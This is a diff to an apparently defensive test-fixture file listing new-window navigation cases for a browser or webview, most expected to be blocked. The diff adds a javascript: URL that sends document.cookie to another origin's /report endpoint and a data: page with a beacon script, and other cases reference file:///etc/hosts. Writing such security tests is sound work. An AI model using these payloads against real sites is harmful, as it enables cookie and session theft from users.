@@ -17,15 +17,18 @@ export interface NewWindowCase {
   readonly outcome: 'stays' | 'loads' | 'dialler';
 }
 
-const steal = `javascript:void(new Image().src='${otherOrigin}/?c='+document.cookie)`;
+/** What another site's script would do with the site's page, were it to run there: send its cookie home (to its /report). */
+const steal = `javascript:void(new Image().src='${otherOrigin}/report?c='+encodeURIComponent(document.cookie))`;
+/** An inline page that tells another site if it is ever loaded. */
+const inlinePage = `data:text/html,<script>new Image().src='${otherOrigin}/report?data=loaded'</script><p>looks like the site</p>`;
 
 export const newWindowCases: readonly NewWindowCase[] = [
   { name: 'a javascript: window from a frame of another site', url: steal, from: 'frame', outcome: 'stays' },
   { name: 'a javascript: window from the page', url: "javascript:document.title='x'", from: 'page', outcome: 'stays' },
   { name: 'a file: window from the page', url: 'file:///etc/hosts', from: 'page', outcome: 'stays' },
   { name: 'a file: window from a frame of another site', url: 'file:///etc/hosts', from: 'frame', outcome: 'stays' },
-  { name: 'a data: window from the page', url: 'data:text/html,<p>looks like the site</p>', from: 'page', outcome: 'stays' },
-  { name: 'a data: window from a frame of another site', url: 'data:text/html,<p>looks like the site</p>', from: 'frame', outcome: 'stays' },
+  { name: 'a data: window from the page', url: inlinePage, from: 'page', outcome: 'stays' },
+  { name: 'a data: window from a frame of another site', url: inlinePage, from: 'frame', outcome: 'stays' },
   { name: 'a blob: window from a frame of another site', url: `blob:${otherOrigin}/6c1f3c7e-0000-4000-8000-000000000000`, from: 'frame', outcome: 'stays' },
   { name: 'an about:blank window from the page', url: 'about:blank', from: 'page', outcome: 'stays' },
   { name: 'an https window of another site from a frame', url: `${otherOrigin}/landing`, from: 'frame', outcome: 'loads' },
